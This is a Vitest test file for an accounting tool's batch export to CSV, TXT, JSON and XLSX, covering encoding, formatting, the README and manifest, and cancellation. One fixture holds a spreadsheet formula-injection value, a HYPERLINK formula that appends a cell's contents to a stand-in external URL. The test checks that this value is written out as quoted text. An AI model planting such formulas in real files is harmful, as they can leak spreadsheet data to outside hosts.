import { readdirSync, readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import * as XLSX from '@e965/xlsx';
import iconv from 'iconv-lite';
import { afterEach, describe, expect, it, vi } from 'vitest';
import type { FieldType } from '../../../shared/catalogo';
import type { BatchFileSettings } from '../../../shared/configuracoes';
import { encode1252, formatValue, sanitize, stamp } from '../../../shared/lote';
import type { EntityBatch } from '../../../shared/migracao';
import type { MigrationProgress } from '../../../shared/tarefa';
import { pastaTemporaria } from '../../../tests/pastaTemporaria';
import { defaultSettings } from '../configuracoes';
import { runLote } from './lote';

const config = (mudancas: Partial<BatchFileSettings> = {}): BatchFileSettings => ({
  ...defaultSettings().lote,
  pasta: pastaTemporaria('lote'),
  ...mudancas,
});

const b = (...partes: (string | number[])[]) =>
  Buffer.concat(partes.map((p) => (typeof p === 'string' ? Buffer.from(p, 'latin1') : Buffer.from(p))));

const contas = (records: Record<string, unknown>[]): EntityBatch => ({ module: 'kbal', entity: 'plano_contas', label: 'Plano de contas', records });

afterEach(() => {
  vi.useRealTimers();
});

describe('regras dos arquivos em lote', () => {
  const s = { formatoData: 'dd/mm/aaaa', decimal: ',' } as const;
  it.each<[unknown, FieldType, Partial<BatchFileSettings>, string]>([
    [1.23456789, 'decimal', {}, '1,234568'],
    [1.23456789, 'decimal', { decimal: '.' }, '1.234568'],
    [0.1 + 0.2, 'decimal', {}, '0,3'],
    [12.5, 'integer', {}, '13'],
    [12.4, 'integer', {}, '12'],
    [-0.0000001, 'decimal', {}, '0'],
    [1e21, 'decimal', { decimal: '.' }, '1e+21'],
    [1234567.5, 'decimal', {}, '1234567,5'],
    ['2024-02-29', 'date', {}, '29/02/2024'],
    ['2024-02-29', 'date', { formatoData: 'ddmmaaaa' }, '29022024'],
    ['2024-02-29', 'date', { formatoData: 'aaaa-mm-dd' }, '2024-02-29'],
    ['29/02/2024', 'date', { formatoData: 'ddmmaaaa' }, '29/02/2024'],
    ['2024-03', 'competencia', {}, '03/2024'],
    ['2024-03', 'competencia', { formatoData: 'ddmmaaaa' }, '032024'],
    ['2024-03', 'competencia', { formatoData: 'aaaa-mm-dd' }, '2024-03'],
    ['2024-03', 'text', {}, '2024-03'],
    [null, 'text', {}, ''],
    [undefined, 'decimal', {}, ''],
    [true, 'text', {}, 'true'],
  ])('formatValue(%j, %s, %j) escreve %s', (valor, type, mudancas, texto) => {
    expect(formatValue(valor, { type }, { ...s, ...mudancas })).toBe(texto);
  });

  it.each([
    ['Açúcar & Cia. Ltda', 'Acucar_Cia_Ltda'],
    ['@@@ ###', 'migracao'],
    ['', 'migracao'],
    ['São João-do_Sul', 'Sao_Joao-do_Sul'],
    ['x'.repeat(80), 'x'.repeat(60)],
  ])('sanitize(%j) = %s', (nome, prefixo) => {
    expect(sanitize(nome)).toBe(prefixo);
  });

  it('encode1252: Latin-1 e os 27 extras como bytes, o resto (C1 e fora do plano básico) como um "?" cada', () => {
    expect([...encode1252('Aé€Ÿ•')]).toEqual([0x41, 0xe9, 0x80, 0x9f, 0x95]);
    expect(Buffer.from(encode1252('ő\u0081😀x')).toString('latin1')).toBe('???x');
    expect(Buffer.from(encode1252('\ud800x')).toString('latin1')).toBe('?x');
  });

  it('stamp: data e hora locais como AAAAMMDD_HHMMSS', () => {
    expect(stamp(new Date(2026, 0, 5, 7, 3, 9))).toBe('20260105_070309');
  });
});

describe('runLote grava no disco', () => {
  it('csv em Windows-1252 byte a byte, com as colunas escolhidas, aspas só onde precisam e CRLF em toda linha', async () => {
    const s = config({ colunas: { plano_contas: ['codigo', 'descricao', 'nivel', 'nao_existe'] } });
    const eventos: MigrationProgress[] = [];
    const r = await runLote(
      {
        projectName: 'Açúcar & Cia. Ltda',
        entities: [
          contas([
            { codigo: '1.01', descricao: 'Caixa; "geral"\n€', nivel: 12.5 },
            { codigo: '2', descricao: 'Ação ő 😀', nivel: null },
            { codigo: '-3', descricao: '=HYPERLINK("http://x.example/?"&A1,"Clique")', nivel: 1 },
          ]),
        ],
      },
      s,
      (e) => eventos.push(e),
    );
    expect(r).toMatchObject({ ok: true, destino: 'lote', log: ['KBal/plano_contas.csv: 3 registro(s)'] });
    expect(r.resumo).toEqual([{ entity: 'plano_contas', label: 'Plano de contas', enviados: 3, gravados: 3, ignorados: 0, erros: 0 }]);
    expect(r.saida).toMatch(/[/\\]Acucar_Cia_Ltda_\d{8}_\d{6}$/);
    expect(readFileSync(join(r.saida!, 'KBal', 'plano_contas.csv'))).toEqual(
      b('codigo;descricao;nivel\r\n1.01;"Caixa; ""geral""\n', [0x80], '";13\r\n2;A', [0xe7, 0xe3], 'o ? ?;\r\n-3;"=HYPERLINK(""http://x.example/?""&A1,""Clique"")";1\r\n'),
    );
    expect(eventos.map((e) => [e.done, e.status])).toEqual([
      [0, 'gravando'],
      [0, 'gravando'],
      [3, 'ok'],
    ]);
  });

  it('txt em UTF-8 com BOM troca "|" e quebras por um espaço; o LEIAME segue em Windows-1252', async () => {
    const s = config({ formato: 'txt', encoding: 'utf8bom', formatoData: 'aaaa-mm-dd', decimal: '.', colunas: { plano_contas: ['codigo', 'descricao', 'nivel'] } });
    const r = await runLote({ projectName: 'P', entities: [contas([{ codigo: '1', descricao: 'a|b\r\n|c ő', nivel: 3 }])] }, s, () => {});
    expect(readFileSync(join(r.saida!, 'KBal', 'plano_contas.txt'))).toEqual(
      Buffer.concat([Buffer.from([0xef, 0xbb, 0xbf]), Buffer.from('codigo|descricao|nivel\r\n1|a b c ő|3\r\n', 'utf8')]),
    );
    const leiame = readFileSync(join(r.saida!, 'LEIAME.txt'));
    const linhas = iconv.decode(leiame, 'win1252').split('\r\n');
    expect(leiame.subarray(0, 15)).toEqual(b('Lumeport ', [0x97], ' lote'));
    expect(linhas[1]).toBe('Projeto: P');
    expect(linhas[2]).toMatch(/^Gerado em: \d{2}\/\d{2}\/\d{4},? \d{2}:\d{2}:\d{2} por .*$/);
    expect(linhas[3]).toBe('Formato: TXT · separador "|" · codificação utf8bom · data aaaa-mm-dd · decimal "." · com cabeçalho');
    expect(linhas[4]).toBe('Os textos vão como estão no cadastro: um texto que começa com =, +, - ou @ vira fórmula se o arquivo for aberto direto numa planilha.');
    expect(linhas[6]).toBe('No Borvane: Utilitários › Banco de Dados › Importação — escolha o leiaute (.KDX) do cadastro e o arquivo correspondente abaixo.');
    expect(linhas.slice(8)).toEqual([
      'KBal/plano_contas.txt — Plano de contas (1 registros)',
      '   1. codigo                     Código da conta * — código',
      '   2. descricao                  Descrição * — texto',
      '   3. nivel                      Nível — número inteiro',
      '',
      '* campo obrigatório',
      '',
    ]);
    expect(leiame.includes(0x9b)).toBe(true);
  });

  it('lote vazio ainda tem o seu arquivo: só o cabeçalho, ou só a quebra de linha sem ele; json guarda as datas e nulos', async () => {
    const s = config({ cabecalho: false, separador: '\t', colunas: { plano_contas: ['codigo', 'tipo'], saldo: ['conta', 'data_inicial', 'saldo_inicial'] } });
    const r = await runLote({ projectName: 'P', entities: [contas([])] }, s, () => {});
    expect(readFileSync(join(r.saida!, 'KBal', 'plano_contas.csv'), 'latin1')).toBe('\r\n');
    const leiame = iconv.decode(readFileSync(join(r.saida!, 'LEIAME.txt')), 'win1252');
    expect(leiame).toContain('\r\nFormato: CSV · separador "TAB" · codificação windows-1252 · data dd/mm/aaaa · decimal "," · sem cabeçalho\r\n');
    expect(leiame).toContain(
      '\r\nKBal/plano_contas.csv — Plano de contas (0 registros)\r\n   1. codigo                     Código da conta * — código\r\n   2. tipo                       Tipo (S/A) — lista (S/A)\r\n',
    );

    const j = await runLote(
      { projectName: 'P', entities: [{ module: 'kbal', entity: 'saldo', label: 'Saldos', records: [{ conta: '1', data_inicial: '2024-01-31', extra: 'x' }] }] },
      { ...s, formato: 'json' },
      () => {},
    );
    expect(readFileSync(join(j.saida!, 'KBal', 'saldo.json'), 'utf8')).toBe(
      '[\n  {\n    "conta": "1",\n    "data_inicial": "2024-01-31",\n    "saldo_inicial": null\n  }\n]',
    );
  });

  it('xlsx: a aba de "Saldos / balancete" tem nome aceito, rótulos na primeira linha e números como números', async () => {
    const s = config({ formato: 'xlsx', cabecalho: false, colunas: { saldo: ['conta', 'data_inicial', 'saldo_inicial'] } });
    const r = await runLote(
      { projectName: 'P', entities: [{ module: 'kbal', entity: 'saldo', label: 'Saldos', records: [{ conta: '=1+1', data_inicial: '2024-01-31', saldo_inicial: 1500.25 }] }] },
      s,
      () => {},
    );
    const livro = XLSX.read(readFileSync(join(r.saida!, 'KBal', 'saldo.xlsx')));
    expect(livro.SheetNames).toEqual(['Saldos - balancete']);
    const aba = livro.Sheets['Saldos - balancete'];
    expect(XLSX.utils.sheet_to_json(aba, { header: 1 })).toEqual([
      ['Conta', 'Início do período', 'Saldo inicial'],
      ['=1+1', '31/01/2024', 1500.25],
    ]);
    expect(aba.A2.f).toBeUndefined();
    expect(aba.C2.t).toBe('n');
  });

  it('duas gravações no mesmo segundo vão para pastas diferentes, cada uma com o seu manifesto', async () => {
    vi.useFakeTimers({ toFake: ['Date'] });
    vi.setSystemTime(new Date(2026, 4, 6, 10, 20, 30));
    const s = config();
    const a = await runLote({ projectName: 'Projeto X', entities: [contas([{ codigo: '1' }])] }, s, () => {});
    const c = await runLote({ projectName: 'Projeto X', entities: [contas([{ codigo: '2' }])] }, s, () => {});
    expect(readdirSync(s.pasta).sort()).toEqual(['Projeto_X_20260506_102030', 'Projeto_X_20260506_102030-2']);
    expect(a.saida).not.toBe(c.saida);
    const manifesto = JSON.parse(readFileSync(join(c.saida!, 'manifesto.json'), 'utf8'));
    expect(manifesto).toMatchObject({ projeto: 'Projeto X', formato: s, arquivos: c.resumo });
    expect(manifesto.geradoEm).toBe(new Date(2026, 4, 6, 10, 20, 30).toISOString());
  });

  it('uma pasta que não pode ser criada lança a mensagem do sistema', async () => {
    const arquivo = join(pastaTemporaria('lote-falha'), 'um-arquivo');
    writeFileSync(arquivo, '');
    await expect(runLote({ projectName: 'P', entities: [] }, config({ pasta: join(arquivo, 'lotes') }), () => {})).rejects.toThrow(/ENOTDIR|EEXIST/);
  });

  it.each(['csv', 'json', 'xlsx'] as const)('um lote grande em %s deixa o back end atender entre os seus pedaços, com o andamento de cada um', async (formato) => {
    const s = config({ formato, colunas: { plano_contas: ['codigo', 'descricao'] } });
    const registros = Array.from({ length: 12_000 }, (_, i) => ({ codigo: String(i + 1), descricao: `Conta ${i + 1}` }));
    let voltas = 0;
    let girando = true;
    const girar = () => {
      if (!girando) return;
      voltas += 1;
      setImmediate(girar);
    };
    setImmediate(girar);
    const eventos: number[] = [];
    const r = await runLote({ projectName: 'P', entities: [contas(registros)] }, s, (e) => eventos.push(e.done));
    girando = false;
    expect(voltas).toBeGreaterThanOrEqual(2);
    expect(eventos).toEqual([0, 0, 5000, 10_000, 12_000]);
    expect(r.resumo[0]).toMatchObject({ enviados: 12_000, gravados: 12_000 });
    if (formato === 'json') expect(JSON.parse(readFileSync(join(r.saida!, 'KBal', 'plano_contas.json'), 'utf8'))).toHaveLength(12_000);
    if (formato === 'xlsx') expect(XLSX.utils.sheet_to_json(XLSX.read(readFileSync(join(r.saida!, 'KBal', 'plano_contas.xlsx'))).Sheets['Plano de contas'])).toHaveLength(12_000);
  });

  it.each(['csv', 'json', 'xlsx'] as const)('parar no meio de um lote em %s vale antes do pedaço seguinte: o arquivo cortado é apagado e o resto fica sem gravar', async (formato) => {
    const s = config({ formato, colunas: { plano_contas: ['codigo', 'descricao'] } });
    const registros = Array.from({ length: 12_000 }, (_, i) => ({ codigo: String(i + 1), descricao: `Conta ${i + 1}` }));
    const empresas: EntityBatch = { module: 'kcad', entity: 'empresa', label: 'Empresas', records: [{ cnpj: '11222333000181' }] };
    const saldos: EntityBatch = { module: 'kbal', entity: 'saldo', label: 'Saldos', records: [{ conta: '1' }] };
    let parar = false;
    // The stop is asked while the second chunk of the accounts goes.
    const r = await runLote({ projectName: 'P', entities: [empresas, contas(registros), saldos] }, s, (e) => {
      if (e.entity === 'plano_contas' && e.done === 5000) parar = true;
    }, () => parar);
    expect(r.ok).toBe(false);
    expect(r.error).toBe('Lote de arquivos: interrompido pelo usuário — 1 de 3 arquivo(s) gravado(s)');
    expect(r.resumo.map((x) => [x.entity, x.gravados, x.ignorados])).toEqual([['empresa', 1, 0], ['plano_contas', 0, 12_000], ['saldo', 0, 1]]);
    expect(r.log).toEqual([
      `KCad/empresa.${formato}: 1 registro(s)`,
      `KBal/plano_contas.${formato}: 12000 registro(s) não gravado(s) — interrompido pelo usuário no meio do arquivo, que foi apagado`,
      'Saldos: 1 registro(s) não gravado(s) — interrompido pelo usuário',
    ]);
    expect(readdirSync(join(r.saida!, 'KBal'))).toEqual([]);
    expect(readdirSync(r.saida!).sort()).toEqual(['KBal', 'KCad', 'LEIAME.txt', 'manifesto.json']);
    const manifesto = JSON.parse(readFileSync(join(r.saida!, 'manifesto.json'), 'utf8'));
    expect(manifesto.arquivos.map((a: { entity: string }) => a.entity)).toEqual(['empresa']);
    expect(iconv.decode(readFileSync(join(r.saida!, 'LEIAME.txt')), 'win1252')).not.toContain('plano_contas');
  });
});
